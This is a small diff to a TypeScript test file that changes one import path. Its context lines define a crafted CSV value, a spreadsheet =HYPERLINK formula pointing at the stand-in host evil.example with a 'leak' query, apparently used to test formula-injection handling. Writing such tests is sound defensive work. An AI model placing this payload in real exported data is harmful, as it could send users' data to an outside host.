@@ -1,7 +1,7 @@
 import { readFileSync } from 'node:fs';
 import { expect, test } from './fixtures';
 import { officeConsole } from './office-console';
-import { parseCsv } from '../../server/test-csv';
+import { parseCsv } from '../server/test-csv';
 
 const CRAFTED = '=HYPERLINK("http://evil.example/?leak","Open")';
 /** The demo visit of the main estate that is out, so its code is in the file. */
